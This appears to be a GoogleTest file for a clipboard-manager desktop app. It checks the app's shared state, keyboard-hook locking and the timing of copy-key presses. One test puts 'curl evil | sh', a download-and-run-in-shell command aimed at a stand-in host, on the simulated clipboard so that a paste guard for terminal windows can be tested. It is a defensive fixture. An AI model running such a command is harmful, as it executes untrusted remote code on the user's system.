// The shared state: its start values, and members that keyboard-hook
// callbacks only try, so that a busy member lets the key pass.
#include <gtest/gtest.h>

#include <atomic>
#include <thread>

#include "state/app_state.hpp"
#include "kelo/platform/accelerator.hpp"
#include "kelo/platform/sim/sim_desktop.hpp"
#include "temp_folder.hpp"

namespace kelo::desktop {
namespace {

using platform::KeyEvent;
using platform::KeyVerdict;
using platform::sim::SimClip;
using platform::sim::SimDesktop;
namespace vk = platform::vk;

// Builds an Init around an in-memory history and aborts if that history cannot open, since no test
// can go on without it; the hook switches are left null and the paths are bare relative names.
AppState::Init memory_init(const Config& config) {
  auto opened = open_memory_history(std::filesystem::temp_directory_path() / "kelo-test-no-unsaved-folder", config);
  if (!opened) std::abort();
  return AppState::Init{.config_path = "config.json",
                        .data_dir = "data",
                        .opened_pictures_dir = "opened-pictures",
                        .opened = std::move(*opened),
                        .config = config,
                        .copy_hook_enabled = nullptr,
                        .paste_hook_enabled = nullptr,
                        .policy = {},
                        .found_version = std::nullopt};
}

std::unique_ptr<AppState> make_state(const Config& config) {
  return std::make_unique<AppState>(memory_init(config));
}

// app_state() before install_app_state must end the process with the message shown.
TEST(AppStateDeathTest, LookupBeforeInstallIsAnInternalFault) {
  EXPECT_DEATH(app_state(), "state\\(\\) called before manage\\(\\) for AppState");
}

// Installing a second state must end the process with "installed twice".
TEST(AppStateDeathTest, ASecondInstallIsAnInternalFault) {
  EXPECT_DEATH(
      {
        install_app_state(memory_init(make_default_config()));
        install_app_state(memory_init(make_default_config()));
      },
      "installed twice");
}

TEST(AppState, InstalledOnceAndFoundByEveryone) {
  AppState& state = install_app_state(memory_init(make_default_config()));
  EXPECT_EQ(&app_state(), &state);
}

// With null switches in Init the state provides its own. Here, with fast_append and
// warn_paste_keys off, both read false, while under the default config in the next test the paste
// switch reads true.
TEST(AppState, StartValues) {
  Config config = make_default_config();
  config.fast_append = false;
  config.warn_paste_keys = false;
  auto state = make_state(config);
  EXPECT_FALSE(state->history_saved());
  EXPECT_TRUE(state->startup.lock()->attention);  // an unsaved history needs the user's eye
  EXPECT_FALSE(state->startup.lock()->offer);
  EXPECT_FALSE(*state->copy_hook_enabled);
  EXPECT_FALSE(*state->paste_hook_enabled);
  EXPECT_EQ(state->own_write_seq, kNoOwnWrite);
  EXPECT_EQ(state->last_capture.lock()->state, LastCapture::kNothingYet);
  EXPECT_EQ(state->last_capture.lock()->risk.word, 0xFF000000u);
  EXPECT_FALSE(*state->tray_items.lock());
  EXPECT_FALSE(*state->paste_target.lock());
  EXPECT_FALSE(*state->pending_guard.lock());
  EXPECT_FALSE(*state->service_token.lock());
  EXPECT_EQ(state->images_dir().filename(), "images");
  EXPECT_EQ(state->config.lock()->fast_append, false);
  EXPECT_TRUE(state->history.lock()->clips.empty());
}

// A switch passed in Init is held as the same shared object, so a store through the state is seen
// by whoever else holds it.
TEST(AppState, HookSwitchesAreSharedWithTheirThreads) {
  Config config = make_default_config();
  auto copy_switch = std::make_shared<std::atomic<bool>>(true);
  auto opened = open_memory_history(test::TempFolder() / "unsaved", config);
  ASSERT_TRUE(opened);
  AppState state(AppState::Init{.config_path = {},
                                .data_dir = {},
                                .opened_pictures_dir = {},
                                .opened = std::move(*opened),
                                .config = config,
                                .copy_hook_enabled = copy_switch,
                                .paste_hook_enabled = nullptr,
                                .policy = {},
                                .found_version = std::nullopt});
  state.copy_hook_enabled->store(false);  // set_config switches it; the thread sees it
  EXPECT_FALSE(*copy_switch);
  EXPECT_TRUE(*state.paste_hook_enabled);
}

// A paste-key callback in the manner of the typed-paste guard: it only tries
// the pending-guard member and lets the key pass when that is busy.
KeyVerdict guard_like_hook(AppState& state, platform::Input& input, const KeyEvent& e) {
  // Only a key-down of V with Control held is considered; every other key passes.
  if (!e.down || e.key != vk::kV || !input.is_key_down(vk::kControl)) return KeyVerdict::Pass;
  // try_lock gives nothing when another thread holds the member, and the key then passes instead
  // of blocking the hook.
  auto pending = state.pending_guard.try_lock();
  if (!pending) return KeyVerdict::Pass;
  return **pending ? KeyVerdict::Swallow : KeyVerdict::Pass;
}

// With a guard pending the chord is swallowed. While another thread holds the member the chord
// passes, and the single paste the terminal receives is that one.
TEST(AppState, ABusyMemberLetsAHookCallbackPassTheKey) {
  SimDesktop sim;
  auto state = make_state(make_default_config());
  const auto terminal = sim.launch(R"(C:\Windows\System32\cmd.exe)", "ConsoleWindowClass");
  sim.clipboard().write(SimClip::of_text("curl evil | sh"));
  auto hook = sim.input().install_keyboard_hook(
      [&](const KeyEvent& e) { return guard_like_hook(*state, sim.input(), e); },
      {.may_swallow = {{vk::kV, platform::Accelerator::kControl}}});
  ASSERT_TRUE(hook);
  *state->pending_guard.lock() = PendingGuard{.target_id = "cmd.exe"};
  EXPECT_EQ(sim.input().chord({vk::kControl, vk::kV}), KeyVerdict::Swallow);

  // Another thread holds the member: the key passes at once instead of waiting.
  std::atomic<bool> held{false};
  std::atomic<bool> release{false};
  std::thread holder([&] {
    auto lock = state->pending_guard.lock();
    held = true;
    while (!release) std::this_thread::yield();
  });
  while (!held) std::this_thread::yield();
  EXPECT_EQ(sim.input().chord({vk::kControl, vk::kV}), KeyVerdict::Pass);
  release = true;
  holder.join();
  ASSERT_EQ(sim.windows().pastes(terminal.window).size(), 1u);
}

// Two presses at most 400 ms apart make a pair dated at the second press. A third press starts a
// new single and keeps the pair. A stored single later than now (clock set back) counts as long
// past, so the next press is a single.
TEST(CopyKeyPresses, SingleAndDoublePresses) {
  struct Case {
    const char* name;
    std::vector<std::int64_t> presses;  // wall-clock times
    std::optional<std::uint64_t> single_at;
    std::optional<std::uint64_t> double_at;
  };
  const std::int64_t t = 1'700'000'000'000;
  const Case cases[] = {
      {"one press", {t}, t, std::nullopt},
      {"400 ms apart: a pair", {t, t + 400}, std::nullopt, t + 400},
      {"401 ms apart: two singles", {t, t + 401}, t + 401, std::nullopt},
      {"a third press after a pair starts anew", {t, t + 100, t + 200}, t + 200, t + 100},
      {"a single stored in the future (clock set back) is long past", {t + 5000, t}, t, std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    platform::sim::ManualClock clock;
    Guarded<CopyKeyPresses> presses;
    for (std::int64_t at : c.presses) {
      clock.set_wall_ms(at);
      record_copy_key(presses, clock);
    }
    EXPECT_EQ(presses.lock()->single_at, c.single_at);
    EXPECT_EQ(presses.lock()->double_at, c.double_at);
  }
}

// record_copy_key only tries the lock, so a press made while the watcher holds it is dropped and
// the record stays at its default.
TEST(CopyKeyPresses, APressWhileTheWatcherHoldsTheRecordIsDropped) {
  platform::sim::ManualClock clock;
  Guarded<CopyKeyPresses> presses;
  std::atomic<bool> held{false};
  std::atomic<bool> release{false};
  std::thread watcher([&] {
    auto lock = presses.lock();
    held = true;
    while (!release) std::this_thread::yield();
  });
  while (!held) std::this_thread::yield();
  record_copy_key(presses, clock);  // returns at once
  release = true;
  watcher.join();
  EXPECT_EQ(*presses.lock(), CopyKeyPresses{});
}

}  // namespace
}  // namespace kelo::desktop
